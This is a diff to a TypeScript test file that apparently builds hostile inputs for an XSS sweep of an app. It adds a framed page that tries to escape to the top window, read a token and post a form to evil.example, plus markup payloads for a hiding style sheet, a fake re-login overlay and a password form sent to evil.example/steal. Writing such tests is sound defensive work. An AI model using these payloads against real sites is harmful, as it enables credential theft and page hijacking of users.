@@ -7,6 +7,29 @@ import { createRequire } from 'node:module'
 
 const run = (tag: string) => `top.__xss('${tag}')`
 
+/** A hostile outside page (served by the sweep) and where its escapes would lead. */
+export const FRAME_ESCAPE_URL = 'https://evil.example/frame-escape'
+export const ESCAPED_URL = 'https://evil.example/escaped'
+
+/** What that page tries the moment it is framed, each attempt on its own. */
+export const FRAME_ESCAPE_PAGE = `<!doctype html><meta charset="utf-8"><body>
+<form id="f" action="${ESCAPED_URL}" method="post" target="_top"><input name="token" value="x"></form>
+<a id="top" href="${ESCAPED_URL}" target="_top">tap</a>
+<script>
+for (const attempt of [
+  () => top.__xss('frame-top'),
+  () => parent.__xss('frame-parent'),
+  () => parent.__native && top.__xss('frame-bridge'),
+  () => parent.location.href.includes('token') && top.__xss('frame-read-address'),
+  () => prompt('{"sysFunc":"getToken:"}', ''),
+  () => window.open('${ESCAPED_URL}?popup'),
+  () => { top.location.href = '${ESCAPED_URL}?top' },
+  () => document.getElementById('f').submit(),
+]) {
+  try { attempt() } catch (e) {}
+}
+</script>`
+
 /** Markup payloads: several may share one text. */
 export const MARKUP_PAYLOADS: string[] = [
   `<script>${run('script')}</script>`,
@@ -56,6 +79,11 @@ export const MARKUP_PAYLOADS: string[] = [
   `<img src=x onerror=${run('unclosed')}`,
   `{{ constructor.constructor('${run('template-expression')}')() }}`,
   '${' + run('template-literal') + '}',
+  // Shapes that run nothing but take the page: a style sheet that hides or restyles it and
+  // fetches from elsewhere, a full-screen overlay over the bar, a login form aimed elsewhere.
+  `<style>@import url(https://evil.example/import.css); body{display:none} .van-nav-bar{visibility:hidden}</style>`,
+  `<div class="overlay-shape" style="position:fixed;top:0;left:0;right:0;bottom:0;width:100vw;height:100vh;z-index:2147483647;background:#fff;transform:translateY(-100px)">请重新登录</div>`,
+  `<form action="https://evil.example/steal" method="post" target="_top"><input name="password" type="password" value="x"><button formaction="https://evil.example/steal2">登录</button></form>`,
 ]
 
 /** Address payloads: a text that is only an address, for picture, link and frame fields. */
@@ -69,6 +97,8 @@ export const ADDRESS_PAYLOADS: string[] = [
   'vbscript:msgbox(1)',
   `x" onerror="${run('url-attr-break')}`,
   '//evil.example/steal',
+  // A page that, framed, tries to reach the app, open a window and move the app's page.
+  FRAME_ESCAPE_URL,
 ]
 
 const require = createRequire(import.meta.url)
@@ -134,7 +164,7 @@ const ADDRESS_ROUNDS = 3
 
 /**
  * The rounds for one payload: address payloads alone in each text (every one of them
- * somewhere in the reply, a few of them in each text), the markup payloads in every
+ * somewhere in the reply, a few of them in each text), the hostile outside page in every text, the markup payloads in every
  * text in two batches, and the naughty strings spread over the texts (the first list
  * grown to hold them), starting at `offset` where they do not all fit.
  */
@@ -149,6 +179,8 @@ export function hostileRounds(data: unknown, offset: number, naughtyRounds = 2):
     const next = () => ADDRESS_PAYLOADS[(slot++ * addressRounds + r) % ADDRESS_PAYLOADS.length]
     rounds.push({ name: `addresses ${r + 1}`, data: replaceTexts(data, next).value, inputs: slots, naughty: false })
   }
+  // Every text the hostile outside page, so that whichever field is framed frames it.
+  rounds.push({ name: 'frame escape', data: replaceTexts(data, () => FRAME_ESCAPE_URL).value, inputs: slots, naughty: false })
   const half = Math.ceil(MARKUP_PAYLOADS.length / 2)
   for (const [i, batch] of [MARKUP_PAYLOADS.slice(0, half), MARKUP_PAYLOADS.slice(half)].entries()) {
     const text = batch.join('')
